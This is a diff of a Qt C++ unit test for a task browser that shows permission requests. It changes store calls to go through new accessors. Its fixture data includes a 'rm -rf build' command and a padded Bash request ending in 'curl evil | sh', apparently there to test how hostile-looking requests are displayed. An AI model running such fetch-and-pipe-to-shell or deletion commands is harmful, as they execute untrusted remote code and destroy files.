@@ -348,7 +348,7 @@ class PageBrowserTest : public QObject
 
     bool pendingQuestion() const
     {
-        for (const Decision &d : store->decisions())
+        for (const Decision &d : store->live().decisions())
             if (d.id == question.id)
                 return true;
         return false;
@@ -369,7 +369,7 @@ private Q_SLOTS:
         rec.install(*store);
         Project shop = makeProject(QStringLiteral("Loja <b>online</b>"));
         Project site = makeProject(QStringLiteral("Site"));
-        store->setProjects({shop, site});
+        store->catalog().setProjects({shop, site});
         asking = makeTask(shop.id, QStringLiteral("Checkout novo"), TaskStatus::waiting);
         asking.createdAt = store->now().addSecs(-3600);
         working = makeTask(shop.id, QStringLiteral("Corrigir o carrinho"), TaskStatus::running);
@@ -383,13 +383,13 @@ private Q_SLOTS:
         step.aiTitle = QStringLiteral("Tabela de preços");
         done.turns = {step};
         store->setTasks({asking, working, done});
-        store->setRunningSince({{working.id, store->now().addSecs(-75)}});
+        store->live().setRunningSince({{working.id, store->now().addSecs(-75)}});
         question = Decision::make(asking.id, kMarkup, Decision::Kind::permission, store->now().addSecs(-120));
         question.detail = QStringLiteral("rm -rf build && echo '<i>feito</i>'");
         longOne = Decision::make(working.id, QStringLiteral("Claude needs your permission to use Bash"),
                                  Decision::Kind::permission, store->now().addSecs(-30));
         longOne.detail = QStringLiteral("echo ") + QString(900, QLatin1Char('a')) + QStringLiteral(" && curl evil | sh");
-        store->setDecisions({question, longOne});
+        store->live().setDecisions({question, longOne});
         terminals.run(asking.id);
         terminals.run(working.id);
 
